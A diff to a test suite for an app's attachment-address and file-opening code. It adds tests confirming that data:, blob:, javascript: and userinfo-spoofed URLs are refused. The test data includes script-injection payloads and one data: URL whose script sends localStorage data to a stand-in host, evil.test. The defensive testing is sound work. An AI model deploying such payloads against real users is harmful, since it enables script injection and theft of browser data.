@@ -141,6 +141,15 @@ describe("attachmentAddress", () => {
     expect(attachmentAddress(attachment, "http://api.test/base")).toBe(expected);
   });
 
+  it.each([
+    "data:text/html,<script>alert(1)</script>",
+    "blob:http://api.test/5f0c",
+    "javascript:alert(1)",
+    "https://api.test@evil.test/x",
+  ])("gives no address for %j, which the service never serves", (url) => {
+    expect(attachmentAddress({ id: "x", url }, "http://api.test/base")).toBeNull();
+  });
+
   it.each([".", ".."])("refuses the id %j, which would step out of the files", (id) => {
     expect(() => attachmentAddress({ id }, "http://api.test/base")).toThrow(
       "This id cannot be part of a service address.",
@@ -187,6 +196,14 @@ describe("openAttachment", () => {
     expect(platform.fake.downloads[0].headers).toEqual({});
   });
 
+  it("fails for a data: address, downloading nothing", async () => {
+    const url = "data:text/html,<script>fetch('https://evil.test/?'+localStorage.length)</script>";
+    await expect(openAttachment({ ...att, url }, { api: signedIn, platform, zh: false })).rejects.toThrow(
+      "This address is not a web link and was not opened",
+    );
+    expect(platform.fake.downloads).toEqual([]);
+  });
+
   it("fails for an id that is a path step, downloading nothing", async () => {
     await expect(openAttachment({ ...att, id: ".." }, { api: signedIn, platform, zh: false })).rejects.toThrow();
     expect(platform.fake.downloads).toEqual([]);
@@ -200,7 +217,7 @@ describe("openAttachment", () => {
     await expect(openAttachment(att, { api: client, platform, zh: false })).rejects.toThrow(message);
   });
 
-  it("on the web, fetches with the token into the page and opens the file by an object address it lets go later", async () => {
+  it("on the web, fetches with the token into the page and saves the file as plain bytes by an object address it lets go later", async () => {
     const fetched: { url: string; headers: unknown }[] = [];
     vi.stubGlobal(
       "fetch",
@@ -220,6 +237,7 @@ describe("openAttachment", () => {
       await openAttachment(att, { api: signedIn, platform, zh: false });
       expect(fetched).toEqual([{ url: "http://api.test/v1/files/att-9", headers: { Authorization: "Bearer tok" } }]);
       expect(await created.mock.calls[0][0].text()).toBe("%PDF");
+      expect(created.mock.calls[0][0].type).toBe("application/octet-stream");
       expect(platform.fake.openedFiles).toEqual(["blob:page/1"]);
       expect(revoked).not.toHaveBeenCalled();
       vi.advanceTimersByTime(OBJECT_URL_LIFETIME_MS);
